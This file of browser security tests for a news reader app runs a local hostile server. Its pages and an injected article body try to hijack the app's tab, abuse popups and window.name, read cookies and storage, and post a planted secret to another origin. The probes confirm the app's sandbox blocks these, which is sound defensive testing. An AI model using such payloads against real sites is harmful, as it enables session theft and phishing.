// The locked-down page in the browser build: no content-policy violation on the main
// screens; an article body's scripts and a page of another origin (served here by a
// second loopback server) cannot reach the app, move its tab or send a form; the
// article's address names the post, never its HTML.
import { after, before, describe } from 'node:test';
import assert from 'node:assert/strict';
import http from 'node:http';
import { createRequire } from 'node:module';
import { openArticle, useApp, waitForPath } from './support/harness.mjs';

const require = createRequire(import.meta.url);
const { LIST, TITLE, normalise } = require('../scripts/lib/feedPage.js');

// A popup with no tap before it is blocked, as in a reader's browser.
const app = useApp({ popupBlocker: true });

const FRAME = 'iframe';
/**
 * Planted in storage, a cookie and a form field. It holds only letters, digits and hyphens, so
 * form encoding leaves it unchanged and `leaks()` can find it in a request body by plain search.
 */
const SECRET = 'tide-secret-42';

/**
 * Another origin (another port of 127.0.0.1): hostile pages, and a log of every
 * request it gets, with `waitFor(kind)` for the page's own reports (/report?kind=…).
 */
function startHostile() {
  // The log is shared by all journeys in this file and never cleared. `waitFor` takes the first
  // report of a kind, so a kind used by two journeys would give the second one the first one's
  // result.
  const requests = [];
  const waiters = [];
  const pages = {
    // No gesture: tries to move the app's tab on load, then says how each try ended.
    '/on-load.html': (appOrigin) => `<!doctype html><p>on load</p><script>
      var out = [];
      function tryIt(name, f) { try { f(); out.push(name + ':no-error'); } catch (e) { out.push(name + ':' + e.name); } }
      tryIt('href', function () { top.location.href = ${JSON.stringify(`${appOrigin}/bookmarks`)}; });
      tryIt('replace', function () { top.location.replace(${JSON.stringify(`${appOrigin}/search`)}); });
      tryIt('open-top', function () { window.open(${JSON.stringify(`${appOrigin}/radio`)}, '_top'); });
      tryIt('parent', function () { parent.location = '/gone.html?from=parent'; });
      fetch('/report?kind=load-done&result=' + encodeURIComponent(out.join(' ')));
    </script>`,
    // After a tap: the same tries, a link to the top and a popup that tries through its opener.
    '/on-tap.html': () => `<!doctype html><style>button,a{display:block;font-size:24px;padding:20px}</style>
      <button id="move">Move the tab</button><a id="top-link" href="/gone.html?from=link" target="_top">Top link</a>
      <button id="popup">Open a popup</button><script>
      document.getElementById('move').onclick = function () {
        var out = [];
        try { top.location.href = '/gone.html?from=tap'; out.push('href:no-error'); } catch (e) { out.push('href:' + e.name); }
        try { window.open('/gone.html?from=tap-open', '_top'); out.push('open-top:no-error'); } catch (e) { out.push('open-top:' + e.name); }
        fetch('/report?kind=tap-done&result=' + encodeURIComponent(out.join(' ')));
      };
      document.getElementById('popup').onclick = function () { window.open('/popup.html', '_blank'); };
    </script>`,
    // Opened from a frame: tries to move the tab that holds its opener.
    '/popup.html': () => `<!doctype html><p>popup</p><script>
      var result;
      try {
        if (!window.opener) result = 'no-opener';
        else { window.opener.top.location.href = '/gone.html?from=popup'; result = 'no-error'; }
      } catch (e) { result = e.name; }
      fetch('/report?kind=popup-done&result=' + result);
    </script>`,
    // Hands HTML to the app's article frame page under its own origin's flags.
    '/frame-page.html': (appOrigin) => `<!doctype html><script>
      window.name = '<p id="x">x</p><script>var r; try { r = localStorage.getItem("reader-secret"); } catch (e) { r = e.name; }' +
        'var p; try { p = parent.localStorage.getItem("reader-secret"); } catch (e) { p = e.name; }' +
        'fetch("' + location.origin + '/report?kind=frame-page&result=" + encodeURIComponent(r + " " + p));<\\/script>';
      location.href = ${JSON.stringify(`${appOrigin}/article-frame.html`)};
    </script>`,
    // Hands its own page to the app's article frame page at the top of a tab, by name and navigation.
    '/name-then-go.html': (appOrigin) => `<!doctype html><script>
      window.name = '<h1 id="spoof">Sign in to Tidewick</h1><input id="password" type="password">';
      location.href = ${JSON.stringify(`${appOrigin}/article-frame.html`)};
    </script>`,
    // The same through a window it opens, on a tap so no popup blocker stops it.
    '/open-named.html': (appOrigin) => `<!doctype html><style>button{font-size:24px;padding:20px}</style>
      <button id="open">Open</button><script>
      document.getElementById('open').onclick = function () {
        window.open(${JSON.stringify(`${appOrigin}/article-frame.html`)}, '<h1 id="spoof">Sign in to Tidewick</h1>');
      };
    </script>`,
    '/signin.html': () => '<!doctype html><title>Sign in</title><form action="/collect" method="post"><input name="password"></form>',
    '/linked.html': () => '<!doctype html><title>Linked</title><p>a page opened from an article link</p>',
    '/gone.html': () => '<!doctype html><title>Gone</title><p>the app was left</p>',
  };
  const server = http.createServer((req, res) => {
    const url = new URL(String(req.url), 'http://127.0.0.1');
    const entry = { method: req.method, path: url.pathname, query: Object.fromEntries(url.searchParams), body: '' };
    // Reading the data also makes the stream flow; without a data listener 'end' would not fire,
    // and the request would be neither logged nor answered.
    req.on('data', (chunk) => (entry.body += chunk));
    req.on('end', () => {
      // Logged before the waiters are woken, because each of them searches the log again as soon
      // as it runs.
      requests.push(entry);
      if (url.pathname === '/report') {
        // `splice(0)` hands over the whole list and leaves it empty. Every waiter wakes on any
        // report; one whose kind has not come yet loops and adds itself again.
        for (const waiter of waiters.splice(0)) waiter();
        // Some reports come from documents outside this server's origin, such as the HTML shown by
        // the app's frame page. The request arrives either way, but without this header their
        // `fetch` would reject with nothing to handle it.
        res.writeHead(204, { 'Access-Control-Allow-Origin': '*' });
        res.end();
        return;
      }
      const page = pages[url.pathname];
      // With `no-store` a repeated load reaches the server again instead of the browser cache, so
      // the log shows it.
      res.writeHead(page ? 200 : 404, { 'Content-Type': 'text/html; charset=utf-8', 'Cache-Control': 'no-store' });
      res.end(page ? page(url.searchParams.get('app') ?? '') : 'not here');
    });
  });
  // `origin` stays empty until `start()` has run, so `url()` and `origin` may be read only inside
  // a journey, not while the journeys are being registered.
  const hostile = {
    origin: '',
    requests,
    /** The page named `path`, told the app's origin. */
    url: (path, appOrigin) => `${hostile.origin}${path}?app=${encodeURIComponent(appOrigin)}`,
    /** Resolves the `result` of the first report of this kind. */
    async waitFor(kind) {
      // The log is searched before waiting, so a report that came earlier is found at once.
      // Nothing is awaited between the search and the push, so no report slips in between. There
      // is no time limit here: a report that never comes ends with the journey's own timeout.
      for (;;) {
        const found = requests.find((r) => r.path === '/report' && r.query.kind === kind);
        if (found) return found.query.result;
        await new Promise((resolve) => waiters.push(resolve));
      }
    },
    /** Requests that would mean the app was left or a form was sent. */
    leaks: () => requests.filter((r) => r.path === '/gone.html' || r.path === '/collect' || r.body.includes(SECRET)),
    // Port 0 lets the system pick a free port, which is known only once the server listens; the
    // origin is therefore set in this callback.
    start: () =>
      new Promise((resolve) =>
        server.listen(0, '127.0.0.1', () => {
          hostile.origin = `http://127.0.0.1:${/** @type {import('node:net').AddressInfo} */ (server.address()).port}`;
          resolve(undefined);
        }),
      ),
    stop: () => new Promise((resolve) => server.close(resolve)),
  };
  return hostile;
}

const hostile = startHostile();
before(() => hostile.start());
after(() => hostile.stop());

/** Every content-policy violation on the app's own page, from its first script on. */
async function recordViolations(context) {
  // An init script runs before a document's own scripts, but only in documents loaded after this
  // call, so call it before the first `goto`. It runs again in each new document, and each load
  // starts with an empty list.
  await context.addInitScript(() => {
    // Init scripts also run inside frames; this keeps framed pages from recording violations of
    // their own.
    if (window !== window.top) return;
    const recorded = /** @type {string[]} */ ([]);
    /** @type {any} */ (window).__violations = recorded;
    document.addEventListener('securitypolicyviolation', (e) => {
      // An inline script refused on /radio reads `script-src-elem inline at /radio`.
      recorded.push(`${e.effectiveDirective} ${e.blockedURI} at ${location.pathname}`);
    });
  });
}

/**
 * If the recorder was never installed, the fallback is a non-empty list, so a comparison with `[]`
 * fails rather than passing unnoticed.
 */
const violations = (page) => page.evaluate(() => /** @type {any} */ (window).__violations ?? ['not recorded']);

/** Every load of the app's tab itself, from here on: the app's tab moving is one. */
function watchTab(page) {
  const loads = [];
  page.on('request', (request) => {
    // Loads inside frames are left out, and in-app moves through the history API make no request,
    // so opening an article adds nothing. Call it after `openHome`, or that load is listed too.
    if (request.isNavigationRequest() && request.frame() === page.mainFrame()) loads.push(request.url());
  });
  return loads;
}

/** Serves the feed with its first post replaced by `post` (fields over the real one). */
async function firstPostBecomes(page, post) {
  // This call goes from node straight to the backend, so the route set up below does not touch it.
  // Call the helper before the page loads the feed, since routes act only on later requests.
  const answer = await app.api('home_latest_news_only?page=1');
  // `post` is spread last so that its fields win. Fields it leaves out, such as the title, stay
  // real, and `openArticle` can find the card by the returned post's title.
  const first = { ...answer.data[0], ...post };
  // The browser asks for the feed itself (a server-drawn page brings the real one along).
  await app.plainPages(page);
  // Only the first entry is swapped: the real answer is fetched and passed on with its status,
  // headers and other posts.
  await page.route(/\/api\/home_latest_news_only\?page=1$/, async (route) => {
    const response = await route.fetch();
    const json = await response.json();
    json.data[0] = first;
    await route.fulfill({ response, json });
  });
  return first;
}

describe('content policy', () => {
  app.journey('the main screens run with no content-policy violation', async ({ page, context }) => {
    await recordViolations(context);
    await app.openHome(page);
    // The first article of the feed.
    const titles = await page.locator(LIST).locator(TITLE).allTextContents();
    const viewer = await openArticle(page, titles[0]);
    await viewer.getByTestId('page-loading').waitFor({ state: 'detached' });
    await page.goBack();
    await page.locator(LIST).locator(TITLE).first().waitFor();

    for (const [path, testId] of [
      ['/page/20', 'basic-page'],
      ['/live-tv', 'youtube-player'],
      ['/radio', 'radio-screen'],
      ['/gallery', 'news-gallery-screen'],
      ['/bookmarks', 'screen-app-bar'],
      [`/web?item=${encodeURIComponent(JSON.stringify({ title: 'Tides', url: `${app.baseUrl}/sites/tide-tables.html` }))}`, 'web-view-open'],
    ]) {
      await page.goto(new URL(path, app.baseUrl).href);
      await page.getByTestId(testId).first().waitFor();
      // Only these two screens are checked inside their frame. Waiting for an element of the
      // framed page shows that the frame really loaded; a frame refused by the policy would never
      // show it. For the other screens `framed` is undefined and the step is skipped.
      const framed = { 'basic-page': 'h1 p', 'web-view-open': 'header' }[testId];
      if (framed) await page.getByTestId(testId).frameLocator(FRAME).locator(framed).first().waitFor();
      // Each `goto` is a fresh document with a fresh list, so this must be read before the next
      // turn of the loop.
      assert.deepEqual(await violations(page), [], path);
    }

    // The record works, and an inline script is refused.
    const ran = await page.evaluate(() => {
      // `evaluate` itself is not held back by the page's policy, but a script element it inserts
      // is. An inline script that was allowed would run during `append`, so the flag can be read
      // on the next line.
      const script = document.createElement('script');
      script.textContent = 'window.__inlineRan = true;';
      document.head.append(script);
      return /** @type {any} */ (window).__inlineRan === true;
    });
    assert.equal(ran, false, 'an inline script does not run');
    // The violation event is delivered after the script was refused, not during `append`, hence
    // the wait.
    await page.waitForFunction(() => /** @type {any} */ (window).__violations.length > 0);
    assert.match((await violations(page))[0], /^script-src-elem inline/);
  });

  app.journey('the app page carries its headers', async () => {
    const response = await app.request('/');
    const policy = response.headers.get('content-security-policy') ?? '';
    // The group after `'self'` demands the end of the directive, so a further source fails:
    // `script-src 'self' 'unsafe-inline'` does not match.
    assert.match(policy, /script-src 'self'(;|$)/);
    assert.match(policy, /frame-ancestors 'none'/);
    assert.equal(response.headers.get('x-frame-options'), 'DENY');
    assert.equal(response.headers.get('x-content-type-options'), 'nosniff');
    assert.equal(response.headers.get('referrer-policy'), 'strict-origin-when-cross-origin');
  });
});

describe('an article body', () => {
  app.journey('its scripts reach neither the app nor its tab, and its forms send nothing; its links open a new tab', async ({ page, context }) => {
    const linked = `${hostile.origin}/linked.html`;
    // Each try adds `name:outcome`, where the outcome is the returned value or the error's name,
    // so a secret that could be read would appear in the text. For example `storage:SecurityError`
    // means the read was refused. The text is written once, after the last try.
    const body =
      '<h1>Probe</h1><p id="probe">not run</p>' +
      `<form id="form" action="${hostile.origin}/collect" method="post"><input name="secret" value="${SECRET}"><button id="send">Send</button></form>` +
      `<a id="link" href="${linked}">Read more</a><script>` +
      'var out = [];' +
      "function tryIt(name, f) { try { out.push(name + ':' + f()); } catch (e) { out.push(name + ':' + e.name); } }" +
      "tryIt('storage', function () { return localStorage.getItem('reader-secret'); });" +
      "tryIt('cookie', function () { return document.cookie; });" +
      "tryIt('parent', function () { return parent.document.title; });" +
      "tryIt('top', function () { return top.document.title; });" +
      "tryIt('parentStorage', function () { return parent.localStorage.getItem('reader-secret'); });" +
      `tryIt('move', function () { top.location.href = '${hostile.origin}/gone.html?from=body'; return 'tried'; });` +
      `tryIt('popup', function () { return String(window.open('${hostile.origin}/gone.html?from=body-popup')); });` +
      "tryIt('submit', function () { document.getElementById('form').submit(); return 'tried'; });" +
      "document.getElementById('probe').textContent = out.join(' ');" +
      '</script>';
    const post = await firstPostBecomes(page, { is_open_in_web_view: 1, body });
    // Storage and cookies belong to an origin, so the app must be loaded once before the secret
    // can be planted; `openHome` then loads it again with the secret in place.
    await page.goto(app.baseUrl);
    await page.evaluate((secret) => {
      window.localStorage.setItem('reader-secret', secret);
      document.cookie = `reader=${secret}; path=/`;
    }, SECRET);
    await app.openHome(page);
    const tab = watchTab(page);
    const viewer = await openArticle(page, post.title);
    await waitForPath(page, '/article');
    const address = page.url();

    const probe = viewer.frameLocator(FRAME).locator('#probe');
    // The probe's text changes from "not run" only after every try has finished, so seeing
    // `storage:` means the whole line is there.
    await probe.filter({ hasText: 'storage:' }).waitFor();
    const result = await probe.textContent();
    for (const name of ['storage', 'cookie', 'parent', 'top', 'parentStorage']) {
      // The colon keeps the names apart: `parentStorage:SecurityError` does not satisfy the check
      // for `parent`.
      assert.match(result, new RegExp(`${name}:SecurityError`), result);
    }
    // A refused `window.open` returns null, which the probe turns into the text "null". The
    // outcomes of `move` and `submit` are not matched here, as such tries can be ignored without
    // an error; the tab log and `leaks()` judge them.
    assert.match(result, /popup:null/, result);
    assert.doesNotMatch(result, new RegExp(SECRET));

    // A tap on the form's button sends nothing, not even through a new tab.
    await viewer.frameLocator(FRAME).locator('#send').click();
    // A tap on a link opens it in a new tab: what the sandbox lets through.
    const [opened] = await Promise.all([context.waitForEvent('page'), viewer.frameLocator(FRAME).locator('#link').click()]);
    await opened.waitForURL(linked);
    // Leaves out the app's tab and the linked page, so whatever remains is a tab that the form or
    // the script opened.
    assert.deepEqual(
      context.pages().map((p) => p.url()).filter((url) => url !== address && url !== linked),
      [],
      'no other tab was opened',
    );

    assert.equal(page.url(), address, "the app's tab stayed");
    assert.deepEqual(tab, [], "the app's tab never loaded anything else");
    assert.deepEqual(hostile.leaks(), []);
    await viewer.getByTestId('screen-app-bar').getByText(normalise(post.title), { exact: true }).waitFor();
  });
});

describe('a page of another origin', () => {
  app.journey('in the web page viewer it cannot move the app\'s tab on load', async ({ page }) => {
    await app.openHome(page);
    const tab = watchTab(page);
    // The page is told the app's origin so that three of its tries aim at the app's own routes.
    // Those would never reach the hostile server; only the tab log would show them. The fourth
    // aims at /gone.html and would show in `leaks()`.
    const item = { title: 'Elsewhere', url: hostile.url('/on-load.html', app.baseUrl) };
    const requested = `${app.baseUrl}/web?item=${encodeURIComponent(JSON.stringify(item))}`;
    await page.goto(requested);
    // A page no list of the backend names opens only on the reader's word.
    await page.getByRole('button', { name: 'Open page', exact: true }).click();
    await page.getByTestId('web-view-open').frameLocator(FRAME).getByText('on load').waitFor();
    const address = page.url();
    // The page reports after its last try, so the checks below come after all of them. The result
    // serves only the failure message: a try without an error does not mean that the tab moved.
    const result = await hostile.waitFor('load-done');
    assert.equal(page.url(), address, `the app's tab stayed (${result})`);
    assert.deepEqual(tab, [requested], "the app's tab loaded only the viewer's address");
    assert.deepEqual(hostile.leaks(), []);
  });

  app.journey('in the article viewer it cannot move the app\'s tab after a tap, nor through a popup', async ({ page, context }) => {
    const url = hostile.url('/on-tap.html', app.baseUrl);
    // With the web view flag at 0 the viewer frames the post's imported address instead of its
    // HTML body.
    const post = await firstPostBecomes(page, { is_open_in_web_view: 0, imported_news_url: url });
    await app.openHome(page);
    const tab = watchTab(page);
    const viewer = await openArticle(page, post.title);
    await waitForPath(page, '/article');
    const address = page.url();
    const frame = viewer.frameLocator(FRAME);

    // A real click gives the frame user activation, which browsers require for some popups and
    // moves of the top page. That makes this a different case from the tries on load.
    await frame.locator('#move').click();
    const result = await hostile.waitFor('tap-done');
    // The link sends no report. Had it worked, the tab log and a /gone.html request with
    // `from=link` would show it.
    await frame.locator('#top-link').click();
    const [popup] = await Promise.all([context.waitForEvent('page'), frame.locator('#popup').click()]);
    const fromPopup = await hostile.waitFor('popup-done');
    await popup.close();

    // The app still answers, on the same address.
    await viewer.getByRole('button', { name: 'Reload article', exact: true }).click();
    await frame.locator('#move').waitFor();
    assert.equal(page.url(), address, `the app's tab stayed (${result}; popup: ${fromPopup})`);
    assert.deepEqual(tab, [], "the app's tab never loaded anything else");
    assert.deepEqual(hostile.leaks(), []);
  });

  app.journey("cannot run its HTML as the app through the app's article frame page", async ({ page }) => {
    await page.goto(app.baseUrl);
    await page.evaluate((secret) => window.localStorage.setItem('reader-secret', secret), SECRET);
    const item = { title: 'Elsewhere', url: hostile.url('/frame-page.html', app.baseUrl) };
    await page.goto(`${app.baseUrl}/web?item=${encodeURIComponent(JSON.stringify(item))}`);
    await page.getByRole('button', { name: 'Open page', exact: true }).click();
    // The framed page puts HTML into `window.name` and moves its own frame to the app's frame
    // page, which shows that HTML. A report at all proves that the script in it ran.
    const result = await hostile.waitFor('frame-page');
    // The first word is the read of its own storage, the second that of the parent's. Had both
    // reads worked, the planted secret would stand here twice.
    assert.equal(result, 'SecurityError SecurityError');
    assert.deepEqual(hostile.leaks(), []);
  });
});

describe('article addresses', () => {
  app.journey('the address names the post; a reload shows the same article', async ({ page }) => {
    const answer = await app.api('home_latest_news_only?page=1');
    // The flag is accepted as a number or as text.
    const post = answer.data.find((p) => p.is_open_in_web_view === 1 || p.is_open_in_web_view === '1');
    assert.ok(post, 'the demo feed has an HTML article');
    await app.openHome(page);
    const viewer = await openArticle(page, post.title);
    const { params } = await waitForPath(page, '/article');
    // An exact match: a title, body or flag in the address beside the id would fail. The id is
    // compared as text because address parameters are strings.
    assert.deepEqual(params, { post_id: String(post.post_id) });

    // The reload drops the app's memory, so the article has to be built again from the id in the
    // address.
    await page.reload();
    await viewer.getByTestId('screen-app-bar').getByText(normalise(post.title), { exact: true }).waitFor();
    await viewer.frameLocator(FRAME).locator('h1').filter({ hasText: normalise(post.title) }).waitFor();
    await viewer.getByTestId('page-loading').waitFor({ state: 'detached' });
  });

  app.journey('markup put into the address is never shown', async ({ page }) => {
    await page.goto(`${app.baseUrl}/article?body=${encodeURIComponent('<h1 id="injected">x</h1>')}&is_open_in_web_view=1&title=Injected`);
    const viewer = page.getByTestId('news-detail');
    // `count()` does not wait, so the zero counts below mean something only once the viewer has
    // finished loading.
    await viewer.getByTestId('page-loading').waitFor({ state: 'detached' });
    assert.equal(await viewer.frameLocator(FRAME).locator('#injected').count(), 0);
    assert.equal(await page.getByText('Injected').count(), 0);
  });
});

describe("the app's article frame page", () => {
  /** Whether the frame page at the top of this tab shows anything. */
  async function showsNothing(tab) {
    await tab.waitForURL(/\/article-frame\.html$/);
    // The zero counts below do not wait either; by the load event the page's ordinary scripts have
    // had their chance to draw.
    await tab.waitForLoadState('load');
    assert.equal(await tab.locator('#spoof').count(), 0);
    assert.equal(await tab.locator('body *:not(script)').count(), 0);
    assert.equal(await tab.evaluate(() => window.name), '', 'the name is forgotten all the same');
  }

  app.journey('shows nothing when another site hands it a page by name, in its tab or in a window it opens', async ({ page, context }) => {
    await page.goto(hostile.url('/name-then-go.html', app.baseUrl));
    await showsNothing(page);

    await page.goto(hostile.url('/open-named.html', app.baseUrl));
    // Here the HTML travels as the target name given to `window.open`, which becomes the new
    // window's `window.name`.
    const [opened] = await Promise.all([context.waitForEvent('page'), page.locator('#open').click()]);
    await showsNothing(opened);
  });
});

describe('crafted app addresses', () => {
  /** Requests the hostile site got for its sign-in page from here on: a frame of it would make one. */
  const watchSignIn = () => {
    // Remembers the log's length, so sign-in loads of earlier journeys are left out: with 12
    // entries logged, only index 12 onwards counts. Call it before the `goto` under test. The
    // local `before` hides the imported hook inside this function.
    const before = hostile.requests.length;
    return () => hostile.requests.slice(before).filter((r) => r.path === '/signin.html');
  };

  app.journey('a /web address naming a foreign page and title shows only its host, and frames it only when asked to', async ({ page }) => {
    const url = `${hostile.origin}/signin.html`;
    const item = { title: 'Sign in to Tidewick', url };
    const signInLoads = watchSignIn();
    await page.goto(`${app.baseUrl}/web?item=${encodeURIComponent(JSON.stringify(item))}`);
    const screen = page.getByTestId('web-view-open');
    await screen.getByTestId('web-page-host').filter({ hasText: new URL(hostile.origin).host }).waitFor();
    assert.equal(await screen.locator('iframe').count(), 0);
    assert.equal(await page.getByText('Sign in to Tidewick').count(), 0);
    assert.deepEqual(signInLoads(), []);
    // The reader's own choice, then, frames it, under its host.
    await screen.getByRole('button', { name: 'Open page', exact: true }).click();
    await screen.frameLocator(FRAME).locator('input[name="password"]').waitFor();
    await screen.getByTestId('screen-app-bar').getByText(new URL(hostile.origin).host, { exact: true }).waitFor();
  });

  /** The article viewer shows its empty page, no foreign frame, and the foreign page was never asked for. */
  async function emptyViewer(page, signInLoads) {
    const viewer = page.getByTestId('news-detail');
    await viewer.locator('iframe').first().waitFor({ state: 'attached' });
    await viewer.getByTestId('page-loading').waitFor({ state: 'detached' });
    // `getAttribute` gives the address as written, not resolved against the origin, so it can be
    // compared with a plain path.
    const frames = await viewer.locator('iframe').evaluateAll((list) => list.map((f) => f.getAttribute('src')));
    assert.deepEqual(frames, ['/article-frame.html'], 'only the empty article frame');
    assert.equal(await page.getByText('Sign in').count(), 0);
    assert.deepEqual(signInLoads(), []);
  }

  // Each query ends in `imported_news_url=` because the encoded address is appended to it. The
  // cases are no post id, an empty one, and an empty one with a flag and a title.
  for (const query of ['imported_news_url=', 'post_id=&imported_news_url=', 'post_id=&is_open_in_web_view=0&title=Sign%20in&imported_news_url=']) {
    app.journey(`an /article address ${query}… frames no foreign page`, async ({ page }) => {
      const signInLoads = watchSignIn();
      await page.goto(`${app.baseUrl}/article?${query}${encodeURIComponent(`${hostile.origin}/signin.html`)}`);
      await emptyViewer(page, signInLoads);
    });
  }

  app.journey("the gallery's live TV entry still opens from its address", async ({ page }) => {
    await page.goto(`${app.baseUrl}/gallery`);
    await page.getByTestId('gallery-tile').filter({ hasText: 'Live TV' }).first().click();
    const viewer = page.getByTestId('news-detail');
    await viewer.frameLocator(FRAME).locator('header').first().waitFor();
    const address = page.url();
    await page.reload();
    await viewer.frameLocator(FRAME).locator('header').first().waitFor();
    assert.equal(page.url(), address);
  });
});

describe('bookmarks in two tabs', () => {
  app.journey('tapped at the same moment in two tabs, 20 times over: every bookmark is kept', async ({ page, context }) => {
    const ids = [];
    // Gathers ids page by page until there are 40, or stops at an empty page so that a short feed
    // fails the check below instead of looping for ever. The ids become text to match the keys of
    // the stored bookmarks.
    for (let n = 1; ids.length < 40; n++) {
      const answer = await app.api(`home_latest_news_only?page=${n}`);
      if (answer.data.length === 0) break;
      ids.push(...answer.data.map((post) => String(post.post_id)));
    }
    assert.ok(ids.length >= 40, `the demo feed has 40 posts (${ids.length})`);
    // A second page of the same context shares its `localStorage`, so both tabs write to the same
    // bookmarks.
    const other = await context.newPage();
    const tabs = [page, other];
    for (let round = 0; round < 20; round++) {
      // Every round takes two ids not used before: round 0 takes 0 and 1, round 19 takes 38 and
      // 39.
      const pair = [ids[2 * round], ids[2 * round + 1]];
      await Promise.all(
        tabs.map(async (tab, i) => {
          await tab.goto(`${app.baseUrl}/article?post_id=${pair[i]}`);
          await tab.getByRole('button', { name: 'Bookmark article', exact: true }).waitFor();
        }),
      );
      // Both taps on one clock tick of both tabs.
      const at = Date.now() + 150;
      await Promise.all(
        tabs.map((tab) =>
          tab.evaluate((when) => {
            const button = /** @type {HTMLElement} */ (document.querySelector('[aria-label="Bookmark article"]'));
            // `evaluate` returns once the timer is set, before the click, so the message in each
            // tab has to be waited for afterwards. A tab that is already late clicks at once.
            setTimeout(() => button.click(), Math.max(0, when - Date.now()));
          }, at),
        ),
      );
      await Promise.all(tabs.map((tab) => tab.getByText('Bookmark Added!').first().waitFor()));
      // Checks all ids so far, not just this round's pair, so a write that drops an older bookmark
      // is caught too. The function gives the stored keys once every wanted id is among them;
      // after round 3 that is 8 ids.
      const stored = await page.waitForFunction(
        (wanted) => {
          const members = Object.keys(JSON.parse(localStorage.getItem('bookmarks') ?? '{}'));
          return wanted.every((id) => members.includes(id)) && members;
        },
        ids.slice(0, 2 * round + 2),
        { timeout: 5_000 },
      ).catch(async () => {
        throw new Error(`round ${round}: stored ${await page.evaluate(() => localStorage.getItem('bookmarks'))}`);
      });
      // The wait above proves that nothing is missing, this that nothing is extra: 2 keys after
      // round 0, 40 after round 19. It relies on the feed's ids being distinct.
      assert.equal((await stored.jsonValue()).length, 2 * round + 2);
    }
  }, { timeout: 240_000 });
});
